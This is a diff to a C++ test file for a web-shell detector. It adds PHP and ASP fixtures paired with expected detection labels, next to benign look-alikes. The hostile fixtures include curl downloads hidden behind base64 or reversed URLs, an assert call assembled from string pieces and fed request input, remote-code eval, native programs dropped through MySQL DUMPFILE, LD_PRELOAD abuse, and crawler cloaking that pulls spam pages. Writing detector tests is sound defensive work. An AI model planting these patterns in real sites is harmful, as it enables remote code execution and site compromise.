@@ -113,6 +113,12 @@ TEST(ShellDetector, DecodedDataReachingCode) {
         {"php", "<?php file_put_contents($dir . '/.htaccess', \"Options -Indexes -ExecCGI\\nRemoveHandler .php\\n"
                 "AddType text/plain .php\\nAddType font/woff2 .woff2\");", ""},
         {"php", "<?php file_put_contents($bin, \"#!/usr/bin/env sh\\nexec php \\\"$target\\\" \\\"$@\\\"\");", ""},
+        {"php", "<?php shell_exec('curl -o a.php ' . base64_decode('aHR0cDovL2V4YW1wbGUuY29tL3g='));", "php.decoded-to-exec"},
+        {"php", "<?php function get($to, $from) { if (is_writable($to)) shell_exec('curl -o ' . $to . ' ' . $from); }\n"
+                "$u = strrev('/war/moc.elpmaxe//:ptth'); get(getcwd() . '/Cc.php', $u . 'Yx1');", "php.decoded-to-exec"},
+        // A header cleaned by strtr() before it goes into a command line decodes nothing.
+        {"php", "<?php function fetch($header, $url) { $h = strtr($header, '\"', ' ');\n"
+                "exec('curl -H \"' . $h . '\" ' . escapeshellcmd($url), $out); } fetch('Accept: x', 'http://example.com/');", ""},
         {"asp", "<% Execute(Chr(101) & Chr(120) & Chr(105) & Chr(116)) %>", "asp.decoded-to-execute"},
         {"asp", "<%\nFunction dc(s)\nFor i = 1 To Len(s): r = r & Chr(Asc(Mid(s, i, 1)) - 1): Next\ndc = r\nEnd Function\n"
                 "Execute dc(\"fyju\")\n%>", "asp.decoded-to-execute"},
@@ -165,6 +171,10 @@ TEST(ShellDetector, SinksNamedAtRunTime) {
                 "array_intersect_uassoc(array($_REQUEST['p'] => ''), array(1), $f);", "php.runtime-sink-name"},
         {"php", "<?php $f = $k ^ hex2bin('12101f040107'); array_intersect_uassoc(array('a' => 1), $b, $f);", ""},
         {"php", "<?php $cmp = $this->sorter; uasort($_POST['rows'], $cmp); array_map('trim', array($_GET['q'] => 1));", ""},
+        {"php", "<?php $p = explode('.', 'hi.ass.x.er.t'); register_shutdown_function($p[1] . $p[3] . $p[4], $_REQUEST['k']);",
+         "php.callback-sink"},
+        {"php", "<?php $off = explode(',', 'exec,system'); foreach ($off as $f) if (function_exists($f)) $on[] = $f;", ""},
+        {"php", "<?php $p = explode('|', 'en|de'); $h = 'lang_' . $p[0]; $h($_GET['t']);", ""},
         {"asp", "<% Set o = CreateObject(\"WScr\" & \"ipt.Sh\" & Chr(101) & \"ll\") %>", "asp.runtime-object-name"},
         {"asp", "<script runat=server language=javascript>var F = {'E': eval}; F.E(x);</script>", "asp.eval-alias"},
     });
@@ -177,6 +187,39 @@ TEST(ShellDetector, EncodedPayloads) {
          "php.encoded-loader"},
         {"asp", "<%@ LANGUAGE = VBScript.Encode %><%#@~^CAAAAA==@#@&0;mDkW^#~@%>", "asp.script-encoded"},
         {"php", "<?php include 'images/logo.gif';", "php.includes-data-file"},
+    });
+}
+
+TEST(ShellDetector, NativeProgramsInALiteral) {
+    const std::string hex(2400, 'a');
+    const std::string pe = "MZ\\x90\\x00" + std::string(120, '.') + "PE\\x00\\x00" + std::string(1000, '.');
+    const std::string elf = "\\x7fELF\\x02\\x01\\x01" + std::string(1100, '.');
+    ExpectCases({
+        {"php", ("<?php function dll() { return \"0x4d5a" + hex + "\"; }\n"
+                 "mysql_query('SELECT ' . dll() . ' INTO DUMPFILE \\'udf.dll\\'');").c_str(),
+         "php.embedded-program"},
+        {"php", ("<?php $so = \"" + elf + "\"; file_put_contents('lib.so', $so);").c_str(), "php.embedded-program"},
+        {"php", ("<?php $exe = \"" + pe + "\";").c_str(), "php.embedded-program"},
+        {"php", ("<?php $b = 'TVqQAAMAAAAEAAAA" + hex + "';").c_str(), "php.embedded-program"},
+        // File type checks compare a few bytes; a long hex image or a text that starts with MZ is no program.
+        {"php", "<?php if (substr($data, 0, 2) == 'MZ' || substr($data, 0, 4) == \"\\x7fELF\") $type = 'exe';", ""},
+        {"php", ("<?php $png = \"0x89504e47" + hex + "\";").c_str(), ""},
+        {"php", ("<?php $t = 'MZ and friends: " + std::string(1200, 'x') + "';").c_str(), ""},
+        {"php", ("<?php $h = '0x4d5a" + std::string(1200, 'x') + "';").c_str(), ""},
+    });
+}
+
+TEST(ShellDetector, CrawlersShownFetchedPages) {
+    ExpectCases({
+        {"php", "<?php if (stripos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') !== false) {\n"
+                "  echo get('http://spam.example/p.php?' . $_SERVER['REQUEST_URI']); exit; }\n"
+                "function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1); return curl_exec($c); }",
+         "php.bot-cloaking"},
+        {"php", "<?php $ua = strtolower($_SERVER['HTTP_USER_AGENT']);\nif (preg_match('/baiduspider|sogou/', $ua)) "
+                "print file_get_contents('http://spam.example/links.txt');", "php.bot-cloaking"},
+        // Crawlers kept out of the statistics; a feed fetched and shown to everyone.
+        {"php", "<?php if (strpos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') === false) count_visit();\necho render($page);", ""},
+        {"php", "<?php echo file_get_contents('https://example.com/news.html');", ""},
     });
 }
 
@@ -373,6 +416,9 @@ TEST(ShellDetector, PhpValuesFollowedToTheirSink) {
         {"php", "<?php class B { function ex($c) { return shell_exec($c); } function go() { echo $this->ex($_POST['c']); } }",
          "php.request-to-exec"},
         {"php", "<?php $b = file_get_contents('http://example.com/1.txt'); eval($b);", "php.remote-code"},
+        {"php", "<?php $GLOBALS = array('c' => pack('c*', 115, 121, 115, 116, 101, 109)); $GLOBALS['c']($_GET['x']);",
+         "php.runtime-sink-name"},
+        {"php", "<?php $GLOBALS = array('h' => 'render_' . 'page'); $GLOBALS['h']($_GET['x']);", ""},
         {"php", "<?php putenv('LD_PRELOAD=/tmp/x.so'); mail('a', 'b', 'c');", "php.ld-preload"},
         {"php", "<?php $env = array('LD_PRELOAD' => '/tmp/x.so'); proc_open('id', array(), $p, '/tmp', $env);", "php.ld-preload"},
         {"php", "<?php if (!$cmd) { $cmd = 'ls /'; }\nsystem(\"$cmd 2>&1\");\n"
